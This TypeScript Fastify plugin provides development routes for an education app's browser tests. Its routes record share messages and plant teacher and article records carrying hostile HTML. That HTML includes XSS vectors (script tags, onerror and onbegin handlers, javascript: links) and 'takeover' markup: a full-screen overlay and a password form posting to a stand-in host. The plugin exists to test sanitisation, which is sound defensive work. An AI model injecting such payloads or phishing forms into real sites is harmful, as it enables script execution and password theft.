// Development routes of the browsing screens: the share stand-in's record, records
// planted for the browser tests (hostile markup, a long information list).

import type { FastifyPluginAsync } from 'fastify'
import type { ShareMessage } from '../../contract/types/platform'
import { allInformation, bannerArticleById, informationById, insertBannerArticle, insertInformation, keepInformation } from '../store/articles'
import { insertTeacher, teacherByUserId } from '../store/teachers'

/** A message the share stand-in sent, as recorded: its fields checked only as texts and numbers. */
export type RecordedShare = { [K in keyof ShareMessage]: ShareMessage[K] extends string ? string : number } & { at: number }

const text = (max: number) => ({ type: 'string', maxLength: max }) as const

const shareSchema = {
  type: 'object',
  required: ['provider', 'scene', 'type', 'href', 'title'],
  additionalProperties: false,
  properties: {
    provider: text(20),
    scene: text(40),
    type: { type: 'integer', minimum: 0, maximum: 5 },
    href: text(2000),
    title: text(500),
    summary: text(500),
    imageUrl: text(2000),
  },
} as const

const MAX_SHARES = 500

/** Markup that must never run in the app: a script, an event handler, javascript: links. */
export const HOSTILE_HTML = [
  '<p>这段介绍里藏着不该运行的代码。</p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="nowhere.png" onerror="window.__hostile = \'onerror\'">',
  '<a href="javascript:window.__hostile=\'link\'">点这里</a>',
  '<svg><animate onbegin="window.__hostile=\'svg\'" attributeName="x" dur="1s"/></svg>',
  '<iframe src="javascript:window.__hostile=\'frame\'"></iframe>',
  '<p style="color: rgb(200, 0, 0)">介绍结束</p>',
].join('')

/** Markup that tries to take the screen over: a layer over the whole app, a form that sends
 * what is typed away, styles that load addresses by themselves, links that leave the app. */
export const TAKEOVER_HTML = [
  '<p>这篇文章想占领整个屏幕。</p>',
  '<div data-takeover="layer" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.6)">盖住一切的层</div>',
  '<style>.kit-tabbar { display: none !important } body { background: url("https://track.invalid/style.png") }</style>',
  '<form action="https://collect.invalid/" method="post"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
  '<p data-takeover="styled" style="color: rgb(0, 0, 200); background-image: url(https://track.invalid/inline.png)">带背景的段落</p>',
  '<a data-takeover="outside" href="https://example.com/article">外部链接</a>',
  '<a data-takeover="inside" href="#/pages/mine/mine">应用内链接</a>',
  '<a data-takeover="blank" href="https://example.com/blank" target="_top">顶层链接</a>',
  '<p>文章结束</p>',
].join('')

export const HOSTILE_IDS = { teacherId: 9901, informationId: 99001, bannerArticleId: 990, takeoverInformationId: 99002 } as const

/** Planted information articles get ids from here on, and dates before every demo one. */
const PLANTED_FROM = 100000
const MAX_PLANTED = 5000

export const browsingDevTools: FastifyPluginAsync = async (app) => {
  const shares: RecordedShare[] = []

  // What the share stand-in sent, for the browser tests.
  app.post<{ Body: Omit<RecordedShare, 'at' | 'summary' | 'imageUrl'> & Partial<Pick<RecordedShare, 'summary' | 'imageUrl'>> }>(
    '/shares',
    { schema: { body: shareSchema } },
    async (req) => {
      shares.push({ summary: '', imageUrl: '', ...req.body, at: Date.now() })
      if (shares.length > MAX_SHARES) shares.splice(0, shares.length - MAX_SHARES)
      return { recorded: shares.length }
    },
  )
  app.get('/shares', async () => shares)

  // A teacher, an information article and a banner article whose HTML is hostile. They
  // are reachable by id only, so the lists other tests page through stay as they were.
  app.post('/plant/hostile', async () => {
    const { teacherId, informationId, bannerArticleId, takeoverInformationId } = HOSTILE_IDS
    if (!teacherByUserId(teacherId))
      insertTeacher({
        userId: teacherId,
        teacherImg: 'hostile.svg',
        imgPath: 'teacher',
        teacherName: '<img src=x onerror="window.__hostile=\'name\'">测试老师',
        teacherAge: 1,
        tagsName: '<b onmouseover="window.__hostile=1">标签</b>,安全,测试',
        teacherCode: '<script>window.__hostile="code"</script>',
        teacherAbout: '<img src=x onerror="window.__hostile=\'about\'">',
        teacherAboutDetail: HOSTILE_HTML,
        sex: 1,
        subjectCode: 1002,
        gradeCodes: [101],
        recommended: false,
        listed: false,
      })
    if (!informationById(informationId))
      insertInformation({
        id: informationId,
        infoTitle: '<img src=x onerror="window.__hostile=\'title\'">危险的文章',
        infoImg: 'hostile.svg',
        path: 'information',
        infoOppDate: '2000-01-01 00:00:00',
        userVisitNum: 0,
        infoContents: HOSTILE_HTML,
        listed: false,
      })
    if (!informationById(takeoverInformationId))
      insertInformation({
        id: takeoverInformationId,
        infoTitle: '想占领屏幕的文章',
        infoImg: 'hostile.svg',
        path: 'information',
        infoOppDate: '2000-01-01 00:00:00',
        userVisitNum: 0,
        infoContents: TAKEOVER_HTML,
        listed: false,
      })
    if (!bannerArticleById(bannerArticleId))
      insertBannerArticle({
        id: bannerArticleId,
        title: '危险的横幅文章',
        createTime: '2000-01-01 00:00:00',
        picUrl: 'hostile.svg',
        path: 'banner',
        content: HOSTILE_HTML,
        visitNum: 0,
      })
    return HOSTILE_IDS
  })

  // Information articles at the end of the list (older than every demo one), to page
  // through a long list; DELETE takes them away again.
  app.post<{ Body: { count: number } }>(
    '/plant/information',
    { schema: { body: { type: 'object', required: ['count'], properties: { count: { type: 'integer', minimum: 1, maximum: MAX_PLANTED } } } } },
    async (req) => {
      const planted = allInformation().filter((i) => i.id >= PLANTED_FROM).length
      const count = Math.min(req.body.count, MAX_PLANTED - planted)
      for (let n = 0; n < count; n++) {
        const id = PLANTED_FROM + planted + n
        insertInformation({
          id,
          infoTitle: `资料 ${id - PLANTED_FROM + 1}`,
          infoImg: `planted-${(id % 20) + 1}.svg`,
          path: 'information',
          infoOppDate: '2001-01-01 00:00:00',
          userVisitNum: id % 97,
          infoContents: `<p>资料 ${id - PLANTED_FROM + 1}</p>`,
          listed: true,
        })
      }
      return { planted: planted + count, total: allInformation().filter((i) => i.listed).length }
    },
  )
  app.delete('/plant/information', async () => {
    keepInformation((i) => i.id < PLANTED_FROM)
    return { total: allInformation().filter((i) => i.listed).length }
  })
}
